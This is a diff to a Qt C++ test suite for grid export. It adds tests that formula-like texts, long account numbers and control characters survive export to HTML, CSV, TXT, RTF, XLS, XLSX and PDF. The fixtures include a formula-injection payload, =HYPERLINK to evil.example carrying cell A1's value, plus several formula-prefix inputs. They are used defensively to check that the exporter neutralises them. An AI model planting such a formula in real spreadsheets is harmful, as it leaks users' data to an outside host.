@@ -71,7 +71,7 @@ const QString Sql = QStringLiteral(
     "SELECT 1 AS N, 'Хлебокомбинат \"Колобра\" <1>' AS NAME, CAST(1234567.89 AS DOUBLE) AS PAY_SUM, "
     "DATE '2026-12-01' AS DAY, 'текст; с \"кавычками\"' AS NOTE "
     "UNION ALL SELECT 2, 'Филиал №2', -250.5, DATE '2026-12-02', NULL "
-    "UNION ALL SELECT 3, 'Latin & Co {a\\\\b}', 0.1, DATE '2026-12-03', 'строка' "
+    "UNION ALL SELECT 3, 'Latin & Co {a\\\\b}', 0.1, DATE '2026-12-03', 'строка; вторая' "
     "UNION ALL SELECT 4, 'Ёлка', 98765432101.25, NULL, 'x'");
 
 GridColumnDef column(const char *field, const char *title, int width, const char *format = "")
@@ -94,7 +94,7 @@ QVector<GridColumnDef> fixtureColumns()
     GridColumnDef hidden = column("HIDDEN", "Скрытый", 50);
     hidden.visible = false;
     return {n, column("NAME", "Подразделение", 200), sum, column("DAY", "Платеж|Дата", 80), hidden,
-            column("NOTE", "Примечание", 160)};
+            column("NOTE", "Примечание <b> & &lt;", 160)};
 }
 
 // The fixture as a spreadsheet holds it: title rows, the rows as values, the footer.
@@ -102,11 +102,11 @@ QVector<Row> expectedValues()
 {
     const QVariant null;
     return {
-        {"№", "Подразделение", "Платеж", null, "Примечание"},
+        {"№", "Подразделение", "Платеж", null, "Примечание <b> & &lt;"},
         {null, null, "Сумма", "Дата", null},
         {1.0, "Хлебокомбинат \"Колобра\" <1>", 1234567.89, "D:2026-12-01", "текст; с \"кавычками\""},
         {2.0, "Филиал №2", -250.5, "D:2026-12-02", null},
-        {3.0, "Latin & Co {a\\b}", 0.1, "D:2026-12-03", "строка"},
+        {3.0, "Latin & Co {a\\b}", 0.1, "D:2026-12-03", "строка; вторая"},
         {4.0, "Ёлка", 98765432101.25, null, "x"},
         {"Итого", null, 98766666418.74, null, null},
     };
@@ -118,10 +118,55 @@ QVector<Row> expectedTexts()
     return {
         {"1", "Хлебокомбинат \"Колобра\" <1>", "1 234 567.89", "01.12.2026", "текст; с \"кавычками\""},
         {"2", "Филиал №2", "-250.50", "02.12.2026", ""},
-        {"3", "Latin & Co {a\\b}", "0.10", "03.12.2026", "строка"},
+        {"3", "Latin & Co {a\\b}", "0.10", "03.12.2026", "строка; вторая"},
         {"4", "Ёлка", "98 765 432 101.25", "", "x"},
         {"Итого", "", "98 766 666 418.74", "", ""},
     };
+}
+
+// Cells a spreadsheet must not take for what they are not: texts it would run as formulas, codes
+// with leading zeros, account numbers beyond 2^53 (DECIMAL(20,0)) and decimals of more than 15
+// digits, control characters.
+const QString UnsafeSql = QStringLiteral(
+    "SELECT '=1+1' AS TXT, CAST(-1234.5 AS DOUBLE) AS PAY_SUM, CAST(9007199254740993 AS DECIMAL(20,0)) AS ACC, "
+    "CAST(123456789012345678.91 AS DECIMAL(20,2)) AS REST "
+    "UNION ALL SELECT '=HYPERLINK(\"http://evil.example/?d=\"&A1;\"x\")', -1, 9007199254740994, 0.5 "
+    "UNION ALL SELECT '+1', -2, 9007199254740995, NULL "
+    "UNION ALL SELECT '-1+2', -3, 9007199254740996, NULL "
+    "UNION ALL SELECT '@SUM(1)', -4, 9007199254740997, NULL "
+    "UNION ALL SELECT CONCAT(CHAR(9 USING utf8mb4), '=1'), -5, 9007199254740998, NULL "
+    "UNION ALL SELECT CONCAT(CHAR(13 USING utf8mb4), '=1'), -6, 29243348510000000001, NULL "
+    "UNION ALL SELECT '000123', -7, 123456789012, NULL "
+    "UNION ALL SELECT CONCAT('a', CHAR(0 USING utf8mb4), 'b', CHAR(1 USING utf8mb4), 'c'), -8, 42, NULL");
+const int UnsafeRows = 9;
+const QStringList UnsafeTexts = {"=1+1", "=HYPERLINK(\"http://evil.example/?d=\"&A1;\"x\")", "+1", "-1+2", "@SUM(1)",
+                                 "\t=1", "\r=1", "000123", QStringLiteral(u"a\uFFFDb\uFFFDc")};
+const QStringList LongNumbers = {"9007199254740993", "9007199254740994", "9007199254740995", "9007199254740996",
+                                 "9007199254740997", "9007199254740998", "29243348510000000001"};
+
+QVector<GridColumnDef> unsafeColumns()
+{
+    return {column("TXT", "Текст", 360), column("PAY_SUM", "Сумма", 90, "### ### ##0.00"), column("ACC", "Счет", 160),
+            column("REST", "Остаток", 160)};
+}
+
+// How a file keeps the text of row `row`, as read back by `reader`: white space collapses in HTML,
+// the text file turns tabs and line breaks into blanks, CSV marks the formula-like texts (the
+// first seven) with an apostrophe; LibreOffice keeps it.
+QString storedText(int row, const QString &reader)
+{
+    const QString &text = UnsafeTexts[row];
+    if (reader == QLatin1String("htmlvalues") || reader == QLatin1String("calc-htm") || reader == QLatin1String("writer-rtf"))
+        return text.simplified();
+    if (reader == QLatin1String("txt") || reader == QLatin1String("calc-txt"))
+        return QString(text).replace(QLatin1Char('\t'), QLatin1Char(' ')).replace(QLatin1Char('\r'), QLatin1Char(' '));
+    if (reader == QLatin1String("calc-xls")) // LibreOffice reads a carriage return in a text as a line feed
+        return QString(text).replace(QLatin1Char('\r'), QLatin1Char('\n'));
+    if (reader == QLatin1String("csvraw") || reader == QLatin1String("calc-csv")) {
+        const QString marked = row < 7 ? QLatin1Char('\'') + text : text;
+        return reader == QLatin1String("csvraw") ? marked : QString(marked).replace(QLatin1Char('\r'), QLatin1Char('\n'));
+    }
+    return text;
 }
 
 bool sameCell(const QVariant &actual, const QVariant &expected)
@@ -170,6 +215,12 @@ private slots:
     void pdfReadBack();
     void htmlAndRtfOpenInLibreOffice();
     void xlsOpensInLibreOffice();
+    void formulaTextStaysText_data();
+    void formulaTextStaysText();
+    void longNumbersKeepDigits_data();
+    void longNumbersKeepDigits();
+    void controlCharactersMarked_data();
+    void controlCharactersMarked();
     void sheetsOnePerGrid_data();
     void sheetsOnePerGrid();
     void largeXlsSplitsAndReadsBack();
@@ -179,10 +230,16 @@ private slots:
 
 private:
     QString write(const QString &name, const GridSource &source);
+    QString unsafeFile(const QString &suffix);
+    QJsonObject unsafeOpened(const QString &suffix);
+    static void addUnsafeFormats();
 
     Connection m_connection;
     std::unique_ptr<DataSet> m_data;
     std::unique_ptr<DataSetGridSource> m_source;
+    std::unique_ptr<DataSet> m_unsafeData;
+    std::unique_ptr<DataSetGridSource> m_unsafe;
+    QHash<QString, QJsonObject> m_opened; // per suffix: the unsafe grid as LibreOffice opened it
     QTemporaryDir m_dir;
 };
 
@@ -194,6 +251,11 @@ void TestGridExport::initTestCase()
     m_data->open();
     QCOMPARE(m_data->rowCount(), 4);
     m_source = std::make_unique<DataSetGridSource>(QStringLiteral("DBGridEhExport"), *m_data, fixtureColumns());
+    m_unsafeData = std::make_unique<DataSet>(&m_connection, QStringLiteral("DataSetUnsafe"));
+    m_unsafeData->setCommandText(UnsafeSql);
+    m_unsafeData->open();
+    QCOMPARE(m_unsafeData->rowCount(), UnsafeRows);
+    m_unsafe = std::make_unique<DataSetGridSource>(QStringLiteral("DBGridEhUnsafe"), *m_unsafeData, unsafeColumns());
     QVERIFY(m_dir.isValid());
     if (qEnvironmentVariableIsSet("QUILLARY_KEEP_EXPORTS")) { // to look at the files
         m_dir.setAutoRemove(false);
@@ -310,8 +372,10 @@ void TestGridExport::spreadsheetsReadBack()
         QCOMPARE(sheet["name"].toString(), QString("DBGridEhExport"));
         QVERIFY(sheet["bold"].toBool()); // the title rows
     }
-    if (reader == QLatin1String("xls")) // rows first:last+1, columns first:last+1
+    if (reader == QLatin1String("xls")) { // rows first:last+1, columns first:last+1
         QCOMPARE(sheet["merged"].toVariant().toStringList(), QStringList({"0:1,2:4", "0:2,0:1", "0:2,1:2", "0:2,4:5"}));
+        QCOMPARE(sheet["dims"].toString(), QString("0:7,0:5")); // readers size the sheet from the cells
+    }
     if (reader == QLatin1String("xlsx"))
         QCOMPARE(sheet["freeze"].toString(), QString("A3")); // both title rows stay in view
     if (reader == QLatin1String("csv")) {
@@ -336,7 +400,7 @@ void TestGridExport::pdfReadBack()
     QVERIFY(!path.isEmpty());
     const QString text = squeezed(pdfText(path));
     for (const char *shown : {"Хлебокомбинат \"Колобра\" <1>", "1 234 567.89", "Филиал №2", "-250.50", "01.12.2026",
-                              "Latin & Co {a\\b}", "Ёлка", "98 765 432 101.25"})
+                              "Latin & Co {a\\b}", "Ёлка", "98 765 432 101.25", "Примечание <b> & &lt;"})
         QVERIFY2(text.contains(QString::fromUtf8(shown)), shown);
 }
 
@@ -362,7 +426,7 @@ void TestGridExport::htmlAndRtfOpenInLibreOffice()
         for (const QJsonValue &v : rows[r].toArray())
             titles << v.toString();
     titles.removeAll(QString());
-    QCOMPARE(titles, QStringList({"№", "Подразделение", "Платеж", "Примечание", "Сумма", "Дата"}));
+    QCOMPARE(titles, QStringList({"№", "Подразделение", "Платеж", "Примечание <b> & &lt;", "Сумма", "Дата"}));
     compareRows(rows, expectedTexts(), 2);
 }
 
@@ -376,6 +440,178 @@ void TestGridExport::xlsOpensInLibreOffice()
     QCOMPARE(sheets.size(), 1);
     compareRows(sheets[0].toObject()["rows"].toArray(), expectedValues());
     QVERIFY(sheets[0].toObject()["bold"].toBool());
+}
+
+QString TestGridExport::unsafeFile(const QString &suffix)
+{
+    const QString path = m_dir.filePath(QStringLiteral("unsafe-%1.%1").arg(suffix));
+    return QFile::exists(path) ? path : write(QFileInfo(path).fileName(), *m_unsafe);
+}
+
+// The unsafe grid's file opened by LibreOffice as a user opens it (the CSV in a Russian locale,
+// the text file imported with its columns as text as README advises, the RTF document in
+// Writer), saved and read back.
+QJsonObject TestGridExport::unsafeOpened(const QString &suffix)
+{
+    if (m_opened.contains(suffix))
+        return m_opened.value(suffix);
+    const QString path = unsafeFile(suffix);
+    const QString out = m_dir.filePath(QStringLiteral("opened-") + suffix);
+    if (path.isEmpty() || !QDir().mkpath(out))
+        return {};
+    QString filter;
+    if (suffix == QLatin1String("htm"))
+        filter = QStringLiteral("HTML (StarCalc)");
+    else if (suffix == QLatin1String("csv"))
+        filter = QStringLiteral("Text - txt - csv (StarCalc):59,34,76,1,,1049");
+    else if (suffix == QLatin1String("txt"))
+        filter = QStringLiteral("Text - txt - csv (StarCalc):9,34,76,1,1/2/2/2/3/2/4/2");
+    const bool rtf = suffix == QLatin1String("rtf");
+    if (!ExportReaders::convert({path}, rtf ? QStringLiteral("html:HTML (StarWriter)") : QStringLiteral("xlsx"), out, filter))
+        return {};
+    const QString name = QFileInfo(path).completeBaseName() + (rtf ? QStringLiteral(".html") : QStringLiteral(".xlsx"));
+    const QJsonArray sheets = ExportReaders::read(rtf ? QStringLiteral("html") : QStringLiteral("xlsx"), out + QLatin1Char('/') + name);
+    const QJsonObject sheet = sheets.isEmpty() ? QJsonObject() : sheets[0].toObject();
+    m_opened.insert(suffix, sheet);
+    return sheet;
+}
+
+// Per suffix: the reader of the file itself (none for RTF) and the reader of it as LibreOffice
+// opened it.
+void TestGridExport::addUnsafeFormats()
+{
+    QTest::addColumn<QString>("suffix");
+    QTest::addColumn<QString>("direct");
+    QTest::addColumn<QString>("opened");
+    QTest::newRow("htm") << "htm" << "htmlvalues" << "calc-htm";
+    QTest::newRow("txt") << "txt" << "txt" << "calc-txt";
+    QTest::newRow("csv") << "csv" << "csvraw" << "calc-csv";
+    QTest::newRow("rtf") << "rtf" << "" << "writer-rtf";
+    QTest::newRow("xls") << "xls" << "xls" << "calc-xls";
+    QTest::newRow("xlsx") << "xlsx" << "xlsx" << "calc-xlsx";
+    QTest::newRow("pdf") << "pdf" << "" << "";
+}
+
+void TestGridExport::formulaTextStaysText_data()
+{
+    addUnsafeFormats();
+}
+
+void TestGridExport::formulaTextStaysText()
+{
+    QFETCH(QString, suffix);
+    QFETCH(QString, direct);
+    QFETCH(QString, opened);
+    const QString path = unsafeFile(suffix);
+    QVERIFY(!path.isEmpty());
+    if (suffix == QLatin1String("pdf")) {
+        const QString text = squeezed(pdfText(path));
+        for (int r : {0, 1, 2, 3, 4, 7})
+            QVERIFY2(text.contains(UnsafeTexts[r]), qPrintable(UnsafeTexts[r]));
+        return;
+    }
+    // The amounts stay numbers wherever the format has numbers: -1234.5 is not a text "-1234.5".
+    const bool numbers = direct != QLatin1String("txt") && opened != QLatin1String("writer-rtf")
+                         && opened != QLatin1String("calc-txt");
+    auto check = [&](const QJsonObject &sheet, const QString &reader) {
+        const QJsonArray rows = sheet["rows"].toArray();
+        QCOMPARE(rows.size(), 1 + UnsafeRows);
+        QCOMPARE(sheet["formulas"].toArray(), QJsonArray());
+        for (int r = 0; r < 8; ++r) {
+            if (r == 7 && reader == QLatin1String("calc-csv"))
+                continue; // CSV cannot type a code as text: README says to import such a file with text columns
+            const QVariant cell = rows[1 + r].toArray()[0].toVariant();
+            QVERIFY2(sameCell(cell, storedText(r, reader)),
+                     qPrintable(QStringLiteral("%1 row %2: %3").arg(reader).arg(r).arg(cell.toString())));
+        }
+        const QVariant amount = rows[1].toArray()[1].toVariant();
+        if (numbers && reader != QLatin1String("csvraw"))
+            QVERIFY2(sameCell(amount, -1234.5), qPrintable(reader));
+        else
+            QVERIFY2(sameCell(amount, reader == QLatin1String("csvraw") ? "-1234,50" : "-1 234.50"), qPrintable(reader));
+    };
+    if (!direct.isEmpty()) {
+        const QJsonArray sheets = ExportReaders::read(direct, path);
+        QCOMPARE(sheets.size(), 1);
+        check(sheets[0].toObject(), direct);
+        if (QTest::currentTestFailed())
+            return;
+    }
+    const QJsonObject sheet = unsafeOpened(suffix);
+    QVERIFY(!sheet.isEmpty());
+    check(sheet, opened);
+}
+
+void TestGridExport::longNumbersKeepDigits_data()
+{
+    addUnsafeFormats();
+}
+
+void TestGridExport::longNumbersKeepDigits()
+{
+    QFETCH(QString, suffix);
+    QFETCH(QString, direct);
+    QFETCH(QString, opened);
+    const QString path = unsafeFile(suffix);
+    QVERIFY(!path.isEmpty());
+    const QString decimal = QStringLiteral("123456789012345678.91");
+    if (suffix == QLatin1String("pdf")) {
+        const QString text = squeezed(pdfText(path));
+        for (const QString &n : LongNumbers + QStringList{decimal})
+            QVERIFY2(text.contains(n), qPrintable(n));
+        return;
+    }
+    auto check = [&](const QJsonObject &sheet, const QString &reader) {
+        const QJsonArray rows = sheet["rows"].toArray();
+        QCOMPARE(rows.size(), 1 + UnsafeRows);
+        for (int r = 0; r < LongNumbers.size(); ++r) { // every digit, as text
+            const QVariant cell = rows[1 + r].toArray()[2].toVariant();
+            QVERIFY2(sameCell(cell, LongNumbers[r]),
+                     qPrintable(QStringLiteral("%1 row %2: %3").arg(reader).arg(r).arg(cell.toString())));
+        }
+        QVERIFY2(sameCell(rows[1].toArray()[3].toVariant(), decimal), qPrintable(reader));
+        // A whole number a double holds stays a number where the format has numbers.
+        const bool text = reader == QLatin1String("txt") || reader == QLatin1String("csvraw")
+                          || reader == QLatin1String("calc-txt") || reader == QLatin1String("writer-rtf");
+        QVERIFY2(sameCell(rows[8].toArray()[2].toVariant(), text ? QVariant("123456789012") : QVariant(123456789012.0)),
+                 qPrintable(reader));
+    };
+    if (!direct.isEmpty()) {
+        const QJsonArray sheets = ExportReaders::read(direct, path);
+        QCOMPARE(sheets.size(), 1);
+        check(sheets[0].toObject(), direct);
+        if (QTest::currentTestFailed())
+            return;
+        if (direct == QLatin1String("xls") || direct == QLatin1String("xlsx")) // not General: 1.23457E+11
+            QCOMPARE(sheets[0].toObject()["formats"].toArray()[8].toArray()[2].toString(), QString("0"));
+    }
+    if (opened == QLatin1String("calc-csv"))
+        return; // a spreadsheet reads a long string of digits in CSV as a number: README says to import as text
+    const QJsonObject sheet = unsafeOpened(suffix);
+    QVERIFY(!sheet.isEmpty());
+    check(sheet, opened);
+}
+
+void TestGridExport::controlCharactersMarked_data()
+{
+    addUnsafeFormats();
+}
+
+void TestGridExport::controlCharactersMarked()
+{
+    // "a", NUL, "b", U+0001, "c": every format keeps the whole text, the controls marked alike.
+    QFETCH(QString, suffix);
+    QFETCH(QString, direct);
+    QFETCH(QString, opened);
+    if (suffix == QLatin1String("pdf"))
+        QSKIP("the printed grid draws texts, it stores none");
+    const QString path = unsafeFile(suffix);
+    QVERIFY(!path.isEmpty());
+    const QJsonArray sheets = direct.isEmpty() ? QJsonArray{unsafeOpened(suffix)} : ExportReaders::read(direct, path);
+    QCOMPARE(sheets.size(), 1);
+    const QJsonArray rows = sheets[0].toObject()["rows"].toArray();
+    QCOMPARE(rows.size(), 1 + UnsafeRows);
+    QCOMPARE(rows[UnsafeRows].toArray()[0].toString(), UnsafeTexts[8]);
 }
 
 void TestGridExport::sheetsOnePerGrid_data()
